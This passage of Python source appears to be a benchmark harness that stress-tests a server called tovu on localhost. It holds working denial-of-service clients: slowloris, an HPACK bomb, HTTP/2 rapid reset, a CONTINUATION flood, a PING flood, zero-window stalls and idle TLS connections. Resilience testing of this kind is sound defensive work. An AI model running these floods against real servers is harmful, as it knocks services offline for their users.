#!/usr/bin/env python3
"""Hostile clients for bench/attack.sh, one attack per run, against tovu on 127.0.0.1:

  attack.py run NAME --port PORT --pid PID [--tls] [--label TEXT] [--json FILE]
  attack.py probe --port PORT --pid PID [--tls]       (used by run: health prober and sampler)
  attack.py timing --port PORT [--plain-user NAME]    (unknown and plain users against a hashed one)
  attack.py digest --port PORT                        (a Digest header replayed on another path)
  attack.py swap --port PORT --root DIR --outside DIR (a folder swapped for a link out, under writes)
  attack.py deep-delete --port PORT --pid PID --root DIR  (DELETE of a tree thousands of levels deep)
  attack.py header                                    (the column heads of the table)

NAME is one of zero-window, stalled-bodies, slowloris, big-heads, hpack-bomb, ping-flood,
rapid-reset, continuation, idle-tls, stalled-propfind. `run` samples the server's resident memory and open
descriptors, starts a prober in a second process (a fresh connection to /__tovu__/health every
100 ms), replays the attack for ATTACK_SECONDS, closes every socket, waits SETTLE_SECONDS and
samples again. The attacks on a single HTTP/2 connection (hpack-bomb, ping-flood, rapid-reset,
continuation) start again on a fresh connection whenever the server ends one, so the server has
to hold out for the whole time. `run` prints one row of the table and a note line, and exits 1
when the attack was not shrugged off: a probe failed or took longer than PROBE_LIMIT_MS, memory
or descriptors stayed more than RSS_TOLERANCE_MIB / FD_TOLERANCE above their start, or the
server died.

HTTP/2 is spoken with hand-made frames. Header blocks use only literals without Huffman coding, and
every connection announces a header table size of 0, so the server's answers carry no dynamic-table
references and their status can be read without a full HPACK decoder.

Sizes come from the environment (defaults in brackets): ATTACK_SECONDS [20], SETTLE_SECONDS [3],
BIG_PATH [/big.bin], ZERO_WINDOW_CONNECTIONS [50], ZERO_WINDOW_STREAMS [100], BODY_CONNECTIONS
[300], BODY_KIB [1024], SLOWLORIS_SOCKETS [1100], SLOWLORIS_INTERVAL [5], HEAD_CONNECTIONS [300],
HEAD_KIB [1024], HPACK_REFS [4000], PING_RCVBUF [1024], IDLE_TLS_CONNECTIONS [1000],
IDLE_TLS_FINISHED [50], PROPFIND_CONNECTIONS [1], PROPFIND_STREAMS [100], PROPFIND_READERLESS
[20], PROPFIND_PATH [/many/], PROPFIND_GROWTH_MIB [128] (stalled-propfind also fails when the
server's memory grows more than this during the attack), TIMING_REQUESTS [200], DEEP_LEVELS [10000],
DEEP_RSS_MIB [64], DEEP_FDS [256], PROBE_LIMIT_MS [100], PROBE_TIMEOUT [2],
RSS_TOLERANCE_MIB [8], FD_TOLERANCE [8], RSS_CAP_MIB [2048] (an attack stops early once the
server's memory passes this, to spare a shared machine).
"""

import argparse
import base64
import collections
import hashlib
import heapq
import json
import os
import resource
import select
import selectors
import socket
import ssl
import struct
import subprocess
import sys
import threading
import time
import traceback

# Frames and HPACK integers as the stalled-download client writes them.
import stall_client
from stall_client import frame

# ---- settings -----------------------------------------------------------------------------------


def env_number(name, default, kind=int):
    text = os.environ.get(name, "")
    if not text:
        return default
    try:
        value = kind(text)
    except ValueError:
        sys.exit(f"{name} must be a number, not {text!r}")
    if value <= 0:
        sys.exit(f"{name} must be positive, not {text!r}")
    return value


ATTACK_SECONDS = env_number("ATTACK_SECONDS", 20.0, float)
SETTLE_SECONDS = env_number("SETTLE_SECONDS", 3.0, float)
PROBE_LIMIT_MS = env_number("PROBE_LIMIT_MS", 100.0, float)
PROBE_TIMEOUT = env_number("PROBE_TIMEOUT", 2.0, float)
RSS_TOLERANCE_MIB = env_number("RSS_TOLERANCE_MIB", 8.0, float)
FD_TOLERANCE = env_number("FD_TOLERANCE", 8)
RSS_CAP_MIB = env_number("RSS_CAP_MIB", 2048.0, float)
BIG_PATH = os.environ.get("BIG_PATH") or "/big.bin"
SMALL_PATH = "/small.txt"

# ---- HTTP/2 frames and HPACK literals -----------------------------------------------------------

PREFACE = b"PRI * HTTP/2.0\r\n\r\nSM\r\n\r\n"
DATA, HEADERS, PRIORITY, RST_STREAM, SETTINGS, PUSH_PROMISE, PING, GOAWAY, WINDOW_UPDATE, CONTINUATION = range(10)
END_STREAM = 0x1
ACK = 0x1
END_HEADERS = 0x4
PADDED = 0x8
PRIORITY_FLAG = 0x20
HEADER_TABLE_SIZE, ENABLE_PUSH, MAX_CONCURRENT_STREAMS, INITIAL_WINDOW_SIZE, MAX_FRAME_SIZE = 1, 2, 3, 4, 5
MAX_WINDOW = 2**31 - 1
CANCEL = 0x8
ERROR_NAMES = {0: "NO_ERROR", 1: "PROTOCOL_ERROR", 2: "INTERNAL_ERROR", 3: "FLOW_CONTROL_ERROR",
               5: "STREAM_CLOSED", 6: "FRAME_SIZE_ERROR", 7: "REFUSED_STREAM", 8: "CANCEL",
               9: "COMPRESSION_ERROR", 11: "ENHANCE_YOUR_CALM"}


def settings_payload(pairs):
    return b"".join(struct.pack(">HI", key, value) for key, value in pairs.items())


def hpack_int(value, prefix_bits, first=0):
    return stall_client.hpack_int(value, prefix_bits, first)


def hpack_string(text):
    data = text if isinstance(text, bytes) else text.encode()
    return hpack_int(len(data), 7) + data  # no Huffman coding


def literal(name_index, value):
    """Literal field without indexing, name from the static table."""
    return hpack_int(name_index, 4) + hpack_string(value)


def literal_new(name, value, index=False):
    """Literal field with a new name, added to the dynamic table when |index|."""
    return (b"\x40" if index else b"\x00") + hpack_string(name) + hpack_string(value)


def request_block(method, path, tls=False, extra=b""):
    methods = {"GET": b"\x82", "POST": b"\x83"}
    block = methods.get(method) or literal(2, method)
    block += b"\x87" if tls else b"\x86"  # :scheme https / http
    return block + literal(4, path) + literal(1, "127.0.0.1") + extra


def hpack_read_int(data, pos, prefix_bits):
    limit = (1 << prefix_bits) - 1
    value = data[pos] & limit
    pos += 1
    if value < limit:
        return value, pos
    shift = 0
    while True:
        byte = data[pos]
        pos += 1
        value += (byte & 0x7F) << shift
        shift += 7
        if not byte & 0x80:
            return value, pos


# Huffman codes of the ten digits, the only characters a status needs.
DIGIT_CODES = {(0x0, 5): "0", (0x1, 5): "1", (0x2, 5): "2", (0x19, 6): "3", (0x1A, 6): "4",
               (0x1B, 6): "5", (0x1C, 6): "6", (0x1D, 6): "7", (0x1E, 6): "8", (0x1F, 6): "9"}


def huffman_digits(data):
    bits = "".join(f"{b:08b}" for b in data)
    out, pos = "", 0
    while pos + 5 <= len(bits):
        for width in (5, 6):
            code = (int(bits[pos:pos + width], 2), width)
            if pos + width <= len(bits) and code in DIGIT_CODES:
                out += DIGIT_CODES[code]
                pos += width
                break
        else:
            break  # the rest is padding
    return out


STATIC_STATUS = {8: "200", 9: "204", 10: "206", 11: "304", 12: "400", 13: "404", 14: "500"}


def response_status(block):
    """The :status of a response header block from a server with an empty dynamic table."""
    try:
        pos = 0
        while block[pos] & 0xE0 == 0x20:  # dynamic table size update
            _, pos = hpack_read_int(block, pos, 5)
        first = block[pos]
        if first & 0x80:
            index, _ = hpack_read_int(block, pos, 7)
            return STATIC_STATUS.get(index, "?")
        index, pos = hpack_read_int(block, pos, 6 if first & 0xC0 == 0x40 else 4)
        if not 8 <= index <= 14:
            return "?"
        huffman = block[pos] & 0x80
        length, pos = hpack_read_int(block, pos, 7)
        value = block[pos:pos + length]
        return huffman_digits(value) if huffman else value.decode("ascii", "replace")
    except IndexError:
        return "?"


def header_block_of(flags, payload):
    if flags & PADDED:
        payload = payload[1:len(payload) - payload[0]]
    if flags & PRIORITY_FLAG:
        payload = payload[5:]
    return payload


# ---- the server process -------------------------------------------------------------------------


def rss_mib(pid):
    try:
        with open(f"/proc/{pid}/status") as f:
            for line in f:
                if line.startswith("VmRSS:"):
                    return int(line.split()[1]) / 1024
    except OSError:
        pass
    return None


def fd_count(pid):
    try:
        return len(os.listdir(f"/proc/{pid}/fd"))
    except OSError:
        return None


def alive(pid):
    try:
        with open(f"/proc/{pid}/stat") as f:
            return f.read().split(")")[-1].split()[0] != "Z"
    except OSError:
        return False


class Guard:
    """Ends an attack early when the server's memory passes RSS_CAP_MIB or the server is gone."""

    def __init__(self, pid):
        self.pid, self.reason, self.next = pid, None, 0.0

    def tripped(self):
        now = time.monotonic()
        if self.reason or now < self.next:
            return bool(self.reason)
        self.next = now + 0.2
        rss = rss_mib(self.pid)
        if rss is None:
            self.reason = "server gone"
        elif rss > RSS_CAP_MIB:
            self.reason = f"stopped early: server memory passed {RSS_CAP_MIB:.0f} MiB"
        return bool(self.reason)


# ---- non-blocking connections -------------------------------------------------------------------


def tls_context(alpn):
    context = ssl.SSLContext(ssl.PROTOCOL_TLS_CLIENT)
    context.check_hostname = False
    context.verify_mode = ssl.CERT_NONE
    if alpn:
        context.set_alpn_protocols(alpn)
    return context


def open_socket(port, tls=False, alpn=None, rcvbuf=None, timeout=5.0):
    sock = socket.socket(socket.AF_INET, socket.SOCK_STREAM)
    if rcvbuf:
        # Before connecting, so the advertised window scale stays small too.
        sock.setsockopt(socket.SOL_SOCKET, socket.SO_RCVBUF, rcvbuf)
    sock.settimeout(timeout)
    try:
        sock.connect(("127.0.0.1", port))
        if tls:
            sock = tls_context(alpn).wrap_socket(sock, server_hostname="127.0.0.1")
            if alpn and sock.selected_alpn_protocol() != alpn[0]:
                raise ConnectionError(f"ALPN chose {sock.selected_alpn_protocol()!r}")
    except BaseException:
        sock.close()
        raise
    sock.setblocking(False)
    return sock


class Conn:
    """One client socket driven by a Loop: an output queue and a read callback."""

    def __init__(self, sock):
        self.sock, self.out, self.loop = sock, bytearray(), None
        self.tls = isinstance(sock, ssl.SSLSocket)
        self.retry = 0  # a TLS write that must be retried with the same length
        self.closed_at = None
        self.first_bytes = b""
        self.received = 0
        self.sent = 0

    @property
    def closed(self):
        return self.closed_at is not None

    def send(self, data):
        if self.closed:
            return
        self.out += data
        self.flush()

    def flush(self):
        while self.out and not self.closed:
            n = self.retry or min(len(self.out), 16384 if self.tls else 262144)
            try:
                sent = self.sock.send(bytes(self.out[:n]))
            except (BlockingIOError, ssl.SSLWantWriteError, ssl.SSLWantReadError):
                self.retry = n if self.tls else 0
                break
            except OSError:
                self.close(by_server=True)
                return
            self.retry = 0
            self.sent += sent
            del self.out[:sent]
        if self.loop:
            self.loop.want_write(self, bool(self.out) and not self.closed)

    def readable(self):
        while not self.closed:
            try:
                data = self.sock.recv(65536)
            except (BlockingIOError, ssl.SSLWantReadError, ssl.SSLWantWriteError):
                return
            except OSError:
                self.close(by_server=True)
                return
            if not data:
                self.close(by_server=True)
                return
            if len(self.first_bytes) < 64:
                self.first_bytes += data[:64]
            self.received += len(data)
            self.on_data(data)

    def on_data(self, data):
        pass

    def close(self, by_server=False):
        if self.closed:
            return
        self.closed_at = time.monotonic()
        self.closed_by_server = by_server
        if self.loop:
            self.loop.remove(self)
        try:
            self.sock.close()
        except OSError:
            pass


class Loop:
    def __init__(self):
        self.selector = selectors.DefaultSelector()
        self.conns = set()

    def add(self, conn):
        conn.loop = self
        self.conns.add(conn)
        self.selector.register(conn.sock, selectors.EVENT_READ, conn)
        conn.flush()

    def want_write(self, conn, on):
        events = selectors.EVENT_READ | (selectors.EVENT_WRITE if on else 0)
        if conn in self.conns and self.selector.get_key(conn.sock).events != events:
            self.selector.modify(conn.sock, events, conn)

    def remove(self, conn):
        if conn in self.conns:
            self.conns.discard(conn)
            self.selector.unregister(conn.sock)

    def run(self, deadline, tick=None, every=0.05):
        """Serves readiness until |deadline|; |tick| runs every |every| seconds and ends the
        loop by returning True."""
        next_tick = 0.0
        while True:
            now = time.monotonic()
            if now >= deadline:
                return
            if tick and now >= next_tick:
                if tick():
                    return
                next_tick = now + every
            timeout = min(deadline, next_tick if tick else deadline) - time.monotonic()
            if not self.conns:
                time.sleep(max(0.0, min(timeout, 0.05)))
                continue
            for key, mask in self.selector.select(max(0.0, timeout)):
                conn = key.data
                if mask & selectors.EVENT_WRITE:
                    conn.flush()
                if mask & selectors.EVENT_READ:
                    conn.readable()

    def close_all(self):
        for conn in list(self.conns):
            conn.close()


class H2(Conn):
    """An HTTP/2 client connection: sends the preface and SETTINGS, acknowledges the server's
    SETTINGS and PINGs, keeps count of what comes back, and tracks the send windows."""

    def __init__(self, sock, my_settings, replenish=False):
        super().__init__(sock)
        self.inbuf = bytearray()
        self.server = {}
        self.got_settings = False
        self.conn_window = 65535
        self.initial_window = 65535
        self.windows = collections.defaultdict(lambda: self.initial_window)
        self.replenish = replenish  # give back the connection window for DATA received
        self.counts = collections.Counter()
        self.statuses = collections.Counter()
        self.resets = collections.Counter()
        self.reset_streams = set()
        self.finished = set()
        self.goaway = None
        self.started = time.monotonic()
        self.out += PREFACE + frame(SETTINGS, 0, 0, settings_payload(my_settings))

    def on_data(self, data):
        self.inbuf += data
        pos = 0
        while len(self.inbuf) - pos >= 9:
            length = int.from_bytes(self.inbuf[pos:pos + 3], "big")
            if len(self.inbuf) - pos < 9 + length:
                break
            kind, flags = self.inbuf[pos + 3], self.inbuf[pos + 4]
            stream = int.from_bytes(self.inbuf[pos + 5:pos + 9], "big") & 0x7FFFFFFF
            payload = bytes(self.inbuf[pos + 9:pos + 9 + length])
            pos += 9 + length
            self.on_frame(kind, flags, stream, payload)
        del self.inbuf[:pos]
        self.flush()

    def on_frame(self, kind, flags, stream, payload):
        self.counts[kind] += 1
        if kind == SETTINGS and not flags & ACK:
            for i in range(0, len(payload) - 5, 6):
                key, value = struct.unpack(">HI", payload[i:i + 6])
                if key == INITIAL_WINDOW_SIZE:
                    delta = value - self.initial_window
                    for s in self.windows:
                        self.windows[s] += delta
                    self.initial_window = value
                self.server[key] = value
            self.got_settings = True
            self.out += frame(SETTINGS, ACK, 0)
        elif kind == PING and not flags & ACK:
            self.out += frame(PING, ACK, 0, payload)
        elif kind == WINDOW_UPDATE and len(payload) == 4:
            increment = struct.unpack(">I", payload)[0] & 0x7FFFFFFF
            if stream == 0:
                self.conn_window += increment
            else:
                self.windows[stream] += increment
        elif kind == HEADERS:
            self.statuses[response_status(header_block_of(flags, payload))] += 1
            if flags & END_STREAM:
                self.finished.add(stream)
        elif kind == DATA:
            self.counts["data bytes"] += len(payload)
            if self.replenish and payload:
                self.out += frame(WINDOW_UPDATE, 0, 0, struct.pack(">I", len(payload)))
            if flags & END_STREAM:
                self.finished.add(stream)
        elif kind == RST_STREAM and len(payload) == 4:
            self.resets[struct.unpack(">I", payload)[0]] += 1
            self.reset_streams.add(stream)
            self.finished.add(stream)
        elif kind == GOAWAY and len(payload) >= 8 and self.goaway is None:
            last, code = struct.unpack(">II", payload[:8])
            self.goaway = (time.monotonic() - self.started, last & 0x7FFFFFFF, code)


def h2_settings(window=None):
    pairs = {HEADER_TABLE_SIZE: 0, ENABLE_PUSH: 0}
    if window is not None:
        pairs[INITIAL_WINDOW_SIZE] = window
    return pairs


def counted(counter, names=None):
    if not counter:
        return "none"
    parts = []
    for key, n in sorted(counter.items(), key=lambda kv: -kv[1]):
        name = (names or {}).get(key, key)
        parts.append(f"{n}x{name}")
    return " ".join(parts)


def goaway_text(conns):
    seen = [c.goaway for c in conns if c.goaway]
    if not seen:
        return "no GOAWAY"
    first = min(seen)
    codes = collections.Counter(ERROR_NAMES.get(g[2], g[2]) for g in seen)
    return f"GOAWAY on {len(seen)} ({counted(codes)}, first after {first[0]:.1f}s)"


def closed_text(conns, total, start):
    closed = [c.closed_at - start for c in conns if c.closed and getattr(c, "closed_by_server", False)]
    if not closed:
        return f"closed by the server: 0/{total}"
    return f"closed by the server: {len(closed)}/{total} (first {min(closed):.1f}s, last {max(closed):.1f}s)"


def connect_many(count, make, deadline, failures):
    """Opens up to |count| connections with |make| before |deadline|; failures are counted by
    their error text."""
    made = []
    for _ in range(count):
        if time.monotonic() >= deadline:
            failures["out of time"] += count - len(made) - sum(failures.values())
            break
        try:
            made.append(make())
        except (OSError, ConnectionError) as e:
            failures[type(e).__name__] += 1
    return made


def failures_text(failures):
    return f", connect failures: {counted(failures)}" if failures else ""


# ---- the attacks --------------------------------------------------------------------------------
# Each takes the target (port, tls, guard) and a deadline, runs until then (or until the server
# makes the attack pointless), leaves its sockets in the loop for the caller to close, and returns a
# note.


def zero_window(target, deadline, loop):
    """Many HTTP/2 connections that give every stream a window of 0 and never open it, each with
    many downloads of the large file: the server must not read ahead for streams that cannot send."""
    count = env_number("ZERO_WINDOW_CONNECTIONS", 50)
    streams = env_number("ZERO_WINDOW_STREAMS", 100)
    failures = collections.Counter()
    start = time.monotonic()

    def make():
        sock = open_socket(target.port, target.tls, ["h2"] if target.tls else None)
        conn = H2(sock, h2_settings(window=0))
        block = request_block("GET", BIG_PATH, target.tls)
        conn.out += b"".join(frame(HEADERS, END_STREAM | END_HEADERS, 2 * i + 1, block)
                             for i in range(streams))
        loop.add(conn)
        return conn

    conns = connect_many(count, make, deadline, failures)
    loop.run(deadline, tick=target.guard.tripped)
    data = sum(c.counts["data bytes"] for c in conns)
    return (f"{len(conns)} connections x {streams} streams: answers {counted(sum((c.statuses for c in conns), collections.Counter()))}, "
            f"resets {counted(sum((c.resets for c in conns), collections.Counter()), ERROR_NAMES)}, {data} DATA bytes; "
            f"{goaway_text(conns)}; {closed_text(conns, len(conns), start)}{failures_text(failures)}")


class BodyPusher(H2):
    """Sends one PUT whose body goes out as fast as the server's windows allow."""

    def __init__(self, sock, path, size):
        super().__init__(sock, h2_settings(window=0))
        self.left = size
        self.pushed = 0
        extra = literal(28, str(size))  # content-length
        self.out += frame(HEADERS, END_HEADERS, 1, request_block("PUT", path, extra=extra))

    def on_frame(self, kind, flags, stream, payload):
        super().on_frame(kind, flags, stream, payload)
        self.push()

    def push(self):
        if not self.got_settings or self.goaway or 1 in self.reset_streams:
            return
        max_frame = self.server.get(MAX_FRAME_SIZE, 16384)
        while self.left > 0 and len(self.out) < 262144:
            n = min(self.left, max_frame, self.conn_window, self.windows[1])
            if n <= 0:
                break
            self.left -= n
            self.pushed += n
            self.conn_window -= n
            self.windows[1] -= n
            self.out += frame(DATA, END_STREAM if self.left == 0 else 0, 1, bytes(n))


def stalled_bodies(target, deadline, loop):
    """PUT bodies pushed behind an answer that cannot go out: the server refuses the PUT at
    once, but its 403 waits on a window of 0, so nothing may pile up for the body it will not use."""
    count = env_number("BODY_CONNECTIONS", 300)
    size = env_number("BODY_KIB", 1024) * 1024
    failures = collections.Counter()
    start = time.monotonic()
    serial = iter(range(count))

    def make():
        conn = BodyPusher(open_socket(target.port), f"/stalled-{next(serial)}.bin", size)
        loop.add(conn)
        return conn

    conns = connect_many(count, make, deadline, failures)

    def tick():
        for c in conns:
            if not c.closed:
                c.push()
                c.flush()
        return target.guard.tripped()

    loop.run(deadline, tick=tick, every=0.1)
    pushed = sum(c.pushed for c in conns)
    whole = sum(1 for c in conns if c.left == 0)
    return (f"{len(conns)} connections: {pushed / 2**20:.1f} MiB of body pushed, {whole} whole bodies; "
            f"answers {counted(sum((c.statuses for c in conns), collections.Counter()))}, "
            f"resets {counted(sum((c.resets for c in conns), collections.Counter()), ERROR_NAMES)}; "
            f"{goaway_text(conns)}; {closed_text(conns, len(conns), start)}{failures_text(failures)}")


def slowloris(target, deadline, loop):
    """Many HTTP/1.1 requests whose heads trickle in, one header line every few seconds."""
    count = env_number("SLOWLORIS_SOCKETS", 1100)
    interval = env_number("SLOWLORIS_INTERVAL", 5.0, float)
    failures = collections.Counter()
    start = time.monotonic()
    due = []

    def make():
        conn = Conn(open_socket(target.port, timeout=2.0))
        conn.lines = 0
        loop.add(conn)
        conn.send(f"GET {SMALL_PATH} HTTP/1.1\r\nHost: 127.0.0.1\r\n".encode())
        heapq.heappush(due, (time.monotonic() + interval, id(conn), conn))
        return conn

    conns = connect_many(count, make, deadline, failures)

    def tick():
        now = time.monotonic()
        while due and due[0][0] <= now:
            _, _, conn = heapq.heappop(due)
            if not conn.closed:
                conn.lines += 1
                conn.send(f"X-Wait-{conn.lines}: {conn.lines}\r\n".encode())
                heapq.heappush(due, (now + interval, id(conn), conn))
        return target.guard.tripped()

    loop.run(deadline, tick=tick, every=0.05)
    answered = collections.Counter(c.first_bytes[9:12].decode("ascii", "replace")
                                   for c in conns if c.first_bytes.startswith(b"HTTP/"))
    return (f"{len(conns)} sockets, up to {max((c.lines for c in conns), default=0)} header lines each; "
            f"answers {counted(answered)}; {closed_text(conns, len(conns), start)}{failures_text(failures)}")


class HeadFiller(Conn):
    def __init__(self, sock, size):
        super().__init__(sock)
        self.left = size
        self.line = 0
        self.out += f"GET {SMALL_PATH} HTTP/1.1\r\nHost: 127.0.0.1\r\n".encode()

    def fill(self):
        while self.left > 0 and len(self.out) < 65536 and not self.closed:
            self.line += 1
            text = f"X-Fill-{self.line:07d}: {'a' * 1000}\r\n".encode()
            self.out += text
            self.left -= len(text)
        self.flush()


def big_heads(target, deadline, loop):
    """HTTP/1.1 heads that grow to a megabyte and never end."""
    count = env_number("HEAD_CONNECTIONS", 300)
    size = env_number("HEAD_KIB", 1024) * 1024
    failures = collections.Counter()
    start = time.monotonic()

    def make():
        conn = HeadFiller(open_socket(target.port), size)
        loop.add(conn)
        conn.fill()
        return conn

    conns = connect_many(count, make, deadline, failures)

    def tick():
        for c in conns:
            if not c.closed:
                c.fill()
        return target.guard.tripped()

    loop.run(deadline, tick=tick, every=0.05)
    sent = sum(c.sent for c in conns)
    whole = sum(1 for c in conns if c.left <= 0 and not c.out)
    answered = collections.Counter(c.first_bytes[9:12].decode("ascii", "replace")
                                   for c in conns if c.first_bytes.startswith(b"HTTP/"))
    return (f"{len(conns)} connections: {sent / 2**20:.1f} MiB of head sent, {whole} sent it all; "
            f"answers {counted(answered)}; {closed_text(conns, len(conns), start)}{failures_text(failures)}")


def hpack_bomb(target, deadline, loop):
    """One connection puts a header of nearly the whole table size into the server's dynamic
    table, then sends request after request whose small header block names that entry thousands
    of times: each request would decode to megabytes of headers."""
    refs = env_number("HPACK_REFS", 4000)
    start = time.monotonic()
    conn = H2(open_socket(target.port, target.tls, ["h2"] if target.tls else None),
              h2_settings(window=MAX_WINDOW), replenish=True)
    loop.add(conn)
    loop.run(min(deadline, time.monotonic() + 5), tick=lambda: conn.got_settings or conn.closed)
    if not conn.got_settings:
        return "no SETTINGS from the server", True
    table = conn.server.get(HEADER_TABLE_SIZE, 4096)
    # An entry costs its name and value plus 32; one larger than the table would empty it.
    value_size = table - 32 - len("x-bomb")
    if value_size <= 0:
        return f"the server's header table holds {table} bytes: no room for a bomb", False
    first = request_block("GET", SMALL_PATH, target.tls, literal_new("x-bomb", "b" * value_size, index=True))
    base = request_block("GET", SMALL_PATH, target.tls)
    refs = min(refs, conn.server.get(MAX_FRAME_SIZE, 16384) - len(base))  # one HEADERS frame each
    bomb = base + b"\xbe" * refs  # indexed field 62: the newest dynamic entry
    in_flight = min(10, conn.server.get(MAX_CONCURRENT_STREAMS, 10))
    state = {"next": 3, "opened": 1}
    conn.send(frame(HEADERS, END_STREAM | END_HEADERS, 1, first))

    def tick():
        while (not conn.closed and conn.goaway is None and state["next"] < 2**31
               and state["opened"] - len(conn.finished) < in_flight and len(conn.out) < 65536):
            conn.out += frame(HEADERS, END_STREAM | END_HEADERS, state["next"], bomb)
            state["next"] += 2
            state["opened"] += 1
        conn.flush()
        return target.guard.tripped() or ended(conn)

    loop.run(deadline, tick=tick, every=0.01)
    decoded = refs * (value_size + len("x-bomb"))
    closed = f"closed by the server after {conn.closed_at - start:.1f}s" if conn.closed else "still open"
    return (f"{state['opened']} streams of {refs} references (~{decoded / 2**20:.1f} MiB decoded each): "
            f"answers {counted(conn.statuses)}, RST_STREAM {sum(conn.resets.values())} "
            f"({counted(conn.resets, ERROR_NAMES)}); {goaway_text([conn])}; {closed}"), ended(conn)


def ended(conn):
    """The server closed the connection, or sent GOAWAY a second ago and left it open."""
    return conn.closed or (conn.goaway is not None and time.monotonic() - conn.started > conn.goaway[0] + 1)


def one_after_another(once):
    """An attack on one connection, started again on a fresh one whenever the server ends it,
    until the time is up: the server must hold out for the whole time, not just once. The note
    is the first connection's."""

    def attack(target, deadline, loop):
        first, count, failures = None, 0, collections.Counter()
        while time.monotonic() < deadline - 0.05 and not target.guard.tripped():
            try:
                note, was_ended = once(target, deadline, loop)
            except (OSError, ConnectionError) as e:
                failures[type(e).__name__] += 1
                time.sleep(0.05)
                continue
            finally:
                loop.close_all()
            count += 1
            first = first or note
            if not was_ended:
                break
        more = f"; {count} connections, each ended by the server, one after another" if count > 1 else ""
        return (first or "no connection") + more + failures_text(failures)

    attack.__doc__ = once.__doc__
    return attack


def ping_flood(target, deadline, loop):
    """PINGs as fast as the socket takes them, from a client with a tiny receive buffer that never
    reads: the acknowledgements have nowhere to go."""
    rcvbuf = env_number("PING_RCVBUF", 1024)
    start = time.monotonic()
    sock = open_socket(target.port, target.tls, ["h2"] if target.tls else None, rcvbuf=rcvbuf)
    sock.setblocking(True)
    sock.sendall(PREFACE + frame(SETTINGS, 0, 0, settings_payload(h2_settings())))
    sock.setblocking(False)
    ping = frame(PING, 0, 0, bytes(8))
    burst = ping * 4096
    pending = memoryview(burst)
    sent = 0
    last_progress = time.monotonic()
    outcome = None
    while time.monotonic() < deadline:
        if target.guard.tripped():
            outcome = target.guard.reason
            break
        try:
            n = sock.send(pending)
        except (BlockingIOError, ssl.SSLWantWriteError):
            poller = select.poll()
            poller.register(sock, select.POLLOUT)
            poller.poll(200)
            continue
        except OSError as e:
            outcome = f"closed by the server after {time.monotonic() - start:.1f}s ({e.strerror or e})"
            break
        sent += n
        last_progress = time.monotonic()
        pending = pending[n:] or memoryview(burst)
    stalled = time.monotonic() - last_progress
    sock.close()
    if outcome is None:
        outcome = (f"still open, the server stopped reading {stalled:.1f}s before the end" if stalled > 1
                   else "still open and reading")
    return f"{sent // len(ping)} PINGs sent; {outcome}", outcome.startswith("closed")


def rapid_reset(target, deadline, loop):
    """Requests cancelled as soon as they are sent, over and over on one connection."""
    start = time.monotonic()
    conn = H2(open_socket(target.port, target.tls, ["h2"] if target.tls else None), h2_settings())
    loop.add(conn)
    block = request_block("GET", BIG_PATH, target.tls)
    cancel = struct.pack(">I", CANCEL)
    state = {"next": 1}

    def tick():
        while not conn.closed and conn.goaway is None and len(conn.out) < 65536 and state["next"] < 2**31 - 2:
            s = state["next"]
            conn.out += frame(HEADERS, END_STREAM | END_HEADERS, s, block) + frame(RST_STREAM, 0, s, cancel)
            state["next"] += 2
        conn.flush()
        return target.guard.tripped() or ended(conn)

    loop.run(deadline, tick=tick, every=0.001)
    closed = f"closed by the server after {conn.closed_at - start:.1f}s" if conn.closed else "still open"
    return (f"{state['next'] // 2} streams opened and reset; answers {counted(conn.statuses)}, "
            f"{conn.counts['data bytes']} DATA bytes; {goaway_text([conn])}; {closed}"), ended(conn)


def continuation(target, deadline, loop):
    """A header block that never ends: HEADERS without END_HEADERS, then CONTINUATION frames for
    as long as the server takes them."""
    start = time.monotonic()
    conn = H2(open_socket(target.port, target.tls, ["h2"] if target.tls else None), h2_settings())
    loop.add(conn)
    field = literal_new("x-more", "c" * 16000)
    piece = frame(CONTINUATION, 0, 1, field)
    conn.send(frame(HEADERS, END_STREAM, 1, request_block("GET", SMALL_PATH, target.tls)))
    state = {"frames": 0}

    def tick():
        while not conn.closed and conn.goaway is None and len(conn.out) < 262144:
            conn.out += piece
            state["frames"] += 1
        conn.flush()
        return target.guard.tripped() or ended(conn)

    loop.run(deadline, tick=tick, every=0.002)
    sent = conn.sent - len(PREFACE) - 200  # less the preface, SETTINGS and HEADERS, roughly
    closed = f"closed by the server after {conn.closed_at - start:.1f}s" if conn.closed else "still open"
    return (f"{max(sent, 0) / 2**20:.1f} MiB of CONTINUATION taken; answers {counted(conn.statuses)}; "
            f"{goaway_text([conn])}; {closed}"), ended(conn)


def client_hello():
    incoming, outgoing = ssl.MemoryBIO(), ssl.MemoryBIO()
    handshake = tls_context(["h2", "http/1.1"]).wrap_bio(incoming, outgoing, server_hostname="127.0.0.1")
    try:
        handshake.do_handshake()
    except ssl.SSLWantReadError:
        pass
    return outgoing.read()


def idle_tls(target, deadline, loop):
    """TLS connections that never start the handshake or stop in its middle (half of each),
    and a few that finish it and then say nothing."""
    count = env_number("IDLE_TLS_CONNECTIONS", 1000)
    finished_count = env_number("IDLE_TLS_FINISHED", 50)
    start = time.monotonic()
    failures = collections.Counter()

    def make_finished():
        conn = Conn(open_socket(target.port, tls=True, alpn=["h2", "http/1.1"], timeout=3.0))
        loop.add(conn)
        return conn

    finished = connect_many(finished_count, make_finished, deadline, failures)
    hello = client_hello()
    idle = []
    pending = {}
    for i in range(count):
        sock = socket.socket(socket.AF_INET, socket.SOCK_STREAM)
        sock.setblocking(False)
        err = sock.connect_ex(("127.0.0.1", target.port))
        if err not in (0, 115):  # EINPROGRESS
            failures[os.strerror(err)] += 1
            sock.close()
            continue
        pending[sock] = i
    # Wait for the connects; the kernel completes them even while the server does not accept.
    until = min(deadline, time.monotonic() + 5)
    connecting = selectors.DefaultSelector()  # select() cannot take descriptors past 1023
    for sock in pending:
        connecting.register(sock, selectors.EVENT_WRITE)
    while pending and time.monotonic() < until:
        for key, _ in connecting.select(0.2):
            sock = key.fileobj
            connecting.unregister(sock)
            i = pending.pop(sock)
            err = sock.getsockopt(socket.SOL_SOCKET, socket.SO_ERROR)
            if err:
                failures[os.strerror(err)] += 1
                sock.close()
                continue
            conn = Conn(sock)
            conn.half = i % 2 == 1
            loop.add(conn)
            if conn.half:
                conn.send(hello)
            idle.append(conn)
    connecting.close()
    unconnected = len(pending)
    loop.run(deadline, tick=target.guard.tripped, every=0.1)
    for sock in pending:
        sock.close()
    silent = [c for c in idle if not c.half]
    half = [c for c in idle if c.half]
    return (f"silent: {closed_text(silent, len(silent), start)}; half handshakes: "
            f"{closed_text(half, len(half), start)}; finished then silent: "
            f"{closed_text(finished, len(finished), start)}"
            + (f"; {unconnected} connects never completed" if unconnected else "")
            + failures_text(failures))


def stalled_propfind(target, deadline, loop):
